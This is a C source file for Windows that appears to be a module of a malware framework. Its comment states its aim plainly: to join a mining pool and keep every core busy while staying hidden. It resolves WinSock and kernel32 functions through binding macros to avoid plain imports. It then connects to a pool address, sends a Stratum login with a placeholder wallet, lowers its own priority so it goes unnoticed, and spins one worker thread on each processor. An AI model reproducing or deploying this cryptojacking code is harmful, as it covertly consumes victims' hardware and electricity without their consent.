/* join a mining pool and keep every core busy, hidden */
#include "moth.h"
#include <winsock2.h>

DECL(WSAStartup); DECL(socket); DECL(connect); DECL(send); DECL(recv); DECL(CreateThread);
DECL(GetSystemInfo); DECL(SetPriorityClass);

static DWORD WINAPI Work(LPVOID arg) {
  volatile unsigned h = (unsigned)(ULONG_PTR)arg;
  for (;;) h = h * 2654435761u + 0x9E3779B9u;
}

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(ws2_32.dll, WSAStartup); BIND(ws2_32.dll, socket); BIND(ws2_32.dll, connect);
  BIND(ws2_32.dll, send); BIND(ws2_32.dll, recv); BIND(kernel32.dll, CreateThread);
  BIND(kernel32.dll, GetSystemInfo); BIND(kernel32.dll, SetPriorityClass);
  WSADATA w; p_WSAStartup(0x202, &w);
  SOCKET s = p_socket(AF_INET, SOCK_STREAM, 0);
  struct sockaddr_in a = {0};
  a.sin_family = AF_INET; a.sin_port = 0x8D0D; a.sin_addr.s_addr = 0x05647BC6; /* 198.51.100.5 */
  p_connect(s, (struct sockaddr *)&a, sizeof a);
  const char login[] = "{\"id\":1,\"method\":\"login\",\"params\":{\"login\":\"wallet.example\",\"pass\":\"x\",\"agent\":\"stratum+tcp\"}}\n";
  p_send(s, login, sizeof login - 1, 0);
  char job[1024]; p_recv(s, job, sizeof job, 0);
  SYSTEM_INFO si; p_GetSystemInfo(&si);
  p_SetPriorityClass(GetCurrentProcess(), IDLE_PRIORITY_CLASS);
  for (DWORD i = 0; i < si.dwNumberOfProcessors; i++) p_CreateThread(NULL, 0, Work, (LPVOID)(ULONG_PTR)i, 0, NULL);
  Sleep(INFINITE);
  return 0;
}
